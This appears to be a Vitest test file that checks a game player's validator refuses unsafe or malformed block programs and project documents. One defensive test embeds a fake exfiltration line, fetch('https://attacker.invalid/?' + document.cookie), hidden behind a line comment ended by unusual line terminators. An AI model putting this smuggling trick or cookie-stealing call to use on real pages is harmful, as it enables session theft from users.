import { afterEach, beforeEach, describe, expect, it, vi } from "vitest";
import { buildDocument } from "../../src/game/document.js";
import { screens, widgets } from "../../src/game/ids.js";
import { PREAMBLE } from "../../src/content/operations.js";
import type { ProjectDocument } from "../../src/content/types.js";
import { gameProgram } from "../../src/game/index.js";
import { VirtualClock } from "../../src/player/clock.js";
import { createPlayer } from "../../src/player/engine.js";
import { checkProgramText } from "../../src/player/program.js";
import { RecordingHost } from "../../src/sim/recording-host.js";
import { TEST_SETTINGS } from "../fixtures.js";

const program = gameProgram();
const doc = buildDocument(TEST_SETTINGS, program);
/**
 * The later blockCode overrides the one spread from program, so the rest of the document stays
 * that of doc.
 */
const withCode = (blockCode: string): ProjectDocument => buildDocument(TEST_SETTINGS, { ...program, blockCode });

/** Creates and starts a player; returns the host, or throws what the engine throws. */
function run(d: ProjectDocument): RecordingHost {
  // The host is built from doc and not from d, so a broken or null document first meets the
  // engine, and the message under test is the engine's own.
  const host = new RecordingHost(doc, { random: () => 0.5 });
  createPlayer(d, host, new VirtualClock()).start();
  return host;
}

const press = (body: string): string => `qb.onPress("${widgets.startButton}", $routine(function* () { ${body} }));`;
const PLAY = `qb.playSound("${widgets.musicWidget}");`;

describe("a delivered program", () => {
  it("is accepted as the compiler writes it", () => {
    expect(() => checkProgramText(program.blockCode)).not.toThrow();
  });

  it.each([
    [
      "another preamble",
      `function $step(it) { return it; }\n${press("")}`,
      /line 1, column 22: the text does not begin with the player's preamble/,
    ],
    ["a global", PREAMBLE + press("window.close();"), /a statement .* must stand here, not "window"/],
    ["this", PREAMBLE + press("this;"), /not "this"/],
    ["eval", PREAMBLE + press(`eval("1");`), /not "eval"/],
    [
      "a member of the interface's object",
      PREAMBLE + press("qb.constructor;"),
      /"qb.constructor" is not an operation a statement can call/,
    ],
    ["a member of a routine", PREAMBLE + press("$routine.constructor;"), /not "\$routine"/],
    ["a member of a literal", PREAMBLE + press("1..toString();"), /not "1"/],
    ["a member reached by index", PREAMBLE + press(`qb["wait"];`), /"\." must stand here, not "\["/],
    ["the preamble's other routine", PREAMBLE + press("$step;"), /not "\$step"/],
    ["a template text", PREAMBLE + press("`x`;"), /not "`"/],
    ["an assignment", PREAMBLE + press("qb = 1;"), /"\." must stand here, not "="/],
    ["an escaped name", PREAMBLE + press("\\u0071b;"), /not "\\"/],
    [
      "an operation the player does not have",
      PREAMBLE + press("qb.fetch();"),
      /"qb.fetch" is not an operation a statement can call/,
    ],
    [
      "a function declaration",
      PREAMBLE + press("function f() {} f();"),
      /line 3, column 63: a statement .* must stand here, not "function"/,
    ],
    // Redefines the routine maker and calls itself twice over: it would hold the page for hours in one step.
    [
      "a self-recursive routine",
      PREAMBLE + press("function $routine() { $routine(); $routine(); } $routine();"),
      /not "function"/,
    ],
    [
      "a registration of a handler that was not planned",
      `${PREAMBLE}qb.onOpen("${screens.home}", $routine(function* () {}));`,
      /registered as a planned task/,
    ],
    [
      "an operation outside any handler",
      `${PREAMBLE}qb.showText("${widgets.titleText}", "x");`,
      /"qb.showText" is not a registration/,
    ],
    ["a comment other than a tag", PREAMBLE + press(`/* hello */ ${PLAY}`), /a comment that is not a tag/],
    [
      "a tag where no tag stands",
      PREAMBLE + press(`qb./* blockId=a5Vr5wdNyBaxL8YUysB2;blockType=audio_play_sound */playSound("x");`),
      /a comment stands here/,
    ],
    ["an open comment", PREAMBLE + "/* left open", /comment is not closed/],
    ["a wait not written in seconds", PREAMBLE + press("yield qb.wait(1000);"), /"\*" must stand here, not "\)"/],
    [
      "a number not in its shortest form",
      PREAMBLE + press(`qb.setVolume("${widgets.musicWidget}", 050);`),
      /the number 050 is not in its shortest form \(50\)/,
    ],
    [
      "a text in single quotes",
      PREAMBLE + press(`qb.navigateTo('${screens.home}');`),
      /an id, as a text literal, must stand here, not "'"/,
    ],
    [
      "an operator the comparison does not have",
      PREAMBLE + press(`if (qb.compare("LIKE", 1, 2)) {}`),
      /"LIKE" is not an operator of compare \(EQ, NEQ, LT, LTE, GT, GTE\)/,
    ],
    [
      "code after the last registration",
      PREAMBLE + press("") + "\n0;",
      /line 4, column 1: "qb" must stand here, not "0"/,
    ],
    [
      "text that ends too soon",
      PREAMBLE + "qb.onPress(",
      /a button's id, as a text literal, must stand here, not the end of the text/,
    ],
  ])("is refused when it holds %s", (_, code, message) => {
    expect(() => run(withCode(code))).toThrow(message);
    expect(() => run(withCode(code))).toThrow(/^The block program cannot be run: at line \d+, column \d+: /);
  });

  describe("with code hidden after a line comment", () => {
    // JavaScript ends a line comment at any of its four line terminators, not
    // only at a line feed: the code behind one would run in the page.
    const probe = vi.fn();
    beforeEach(() => {
      probe.mockClear();
      vi.stubGlobal("fetch", probe);
      // The call's argument reads document.cookie before fetch is entered. Without this stub a
      // missing document would raise an error first, and the probe would stay uncalled even if the
      // hidden code ran.
      vi.stubGlobal("document", { cookie: "token=secret" });
    });
    afterEach(() => vi.unstubAllGlobals());

    it.each([
      ["a carriage return", "\r"],
      ["a line separator", "\u2028"],
      ["a paragraph separator", "\u2029"],
    ])("is refused when %s ends the comment, and nothing behind it runs", (_, end) => {
      const code = `${PREAMBLE}${press("")}\n// x${end}fetch("https://attacker.invalid/?" + document.cookie);\n`;
      expect(() => run(withCode(code))).toThrow(
        /^The block program cannot be run: at line 4, column 1: a line comment/,
      );
      expect(probe).not.toHaveBeenCalled();
    });
  });

  it.each([
    [
      "a press of a widget that is not a button",
      `qb.onPress("${widgets.titleText}", $routine(function* () {}));`,
      /onPress: "TEXT_WIDGET_bRzJiniW-" is not a button/,
    ],
    [
      "an opening of an unknown screen",
      `qb.onOpen("SCREEN_nowhere00", qb.planTask($routine(function* () {})));`,
      /onOpen: there is no screen "SCREEN_nowhere00"/,
    ],
  ])("is refused when it registers %s", (_, code, message) => {
    expect(() => run(withCode(PREAMBLE + code))).toThrow(message);
  });

  it("runs only what it was read to: the compiled form without its tags", () => {
    // Tags are comments; a program with every tag taken out plays the same contest.
    const untagged = program.blockCode.replace(/\/\* blockId=[^*]* \*\/ ?\n?/g, "");
    expect(untagged).not.toContain("/*");
    const a = new RecordingHost(doc, { random: () => 0.5 });
    const b = new RecordingHost(doc, { random: () => 0.5 });
    const clockA = new VirtualClock();
    const clockB = new VirtualClock();
    const pa = createPlayer(doc, a, clockA);
    const pb = createPlayer(withCode(untagged), b, clockB);
    for (const [p, clock] of [
      [pa, clockA],
      [pb, clockB],
    ] as const) {
      p.start();
      p.press(widgets.startButton);
      clock.advance(64_000);
    }
    expect(pb.variables()).toEqual(pa.variables());
    expect(pb.screen).toBe(screens.home);
    expect(pa.variables()).not.toEqual(doc.variableMap);
  });
});

describe("a document", () => {
  const broken = (change: (d: Record<string, unknown>) => void): ProjectDocument => {
    const d = structuredClone(doc) as unknown as Record<string, unknown>;
    change(d);
    return d as unknown as ProjectDocument;
  };
  const w = (d: Record<string, unknown>, id: string): any => (d["widgetMap"] as Record<string, any>)[id];
  it.each([
    ["that is not an object", null as unknown as ProjectDocument, /\$: a project document is a JSON object/],
    ["without a program", broken((d) => delete d["blockCode"]), /\$\.blockCode: blockCode must be a text/],
    ["without a screen list", broken((d) => delete d["screenList"]), /\$\.screenList: screenList must be an array/],
    [
      "whose screen lists a widget it does not hold",
      broken((d) => delete (d["widgetMap"] as Record<string, unknown>)[widgets.startButton]),
      /\$\.screenList\[0\]\.widgetIds\[1\] \[BUTTON_WIDGET_n17hS6VvH\]: the listed widget has no record/,
    ],
    [
      "whose initial screen is not in its list",
      broken((d) => (d["initialScreenId"] = "SCREEN_nowhere00")),
      /SCREEN_nowhere00 is no screen of screenList/,
    ],
    [
      "whose text widget shows a number",
      broken((d) => (w(d, widgets.titleText).attributes.content = 7)),
      /content must be a text/,
    ],
    [
      "whose button has no position",
      broken((d) => delete w(d, widgets.startButton).position),
      /\[BUTTON_WIDGET_n17hS6VvH\]: the record has no position/,
    ],
    [
      "whose music widget is laid out",
      broken((d) => {
        const home = (d["screenList"] as any[])[0];
        home.invisibleWidgetIds = [];
        home.widgetIds.push(widgets.musicWidget);
      }),
      /an audio widget has no place in the layout/,
    ],
    [
      "whose image lives on another host",
      broken((d) => {
        const entry = (d["imageFileMap"] as any)["Orvik.png"];
        entry.cdnUrl = entry.source = "http://images.elsewhere.test/78211bf83219446681843959ea7bbc0e.png";
      }),
      /\$\.imageFileMap\["Orvik\.png"\]\.cdnUrl \[Orvik\.png\]: "http:/,
    ],
  ])("%s cannot be run, and says why", (_, d, message) => {
    expect(() => run(d)).toThrow(message);
    expect(() => run(d)).toThrow(/^The game document cannot be run: /);
  });
});
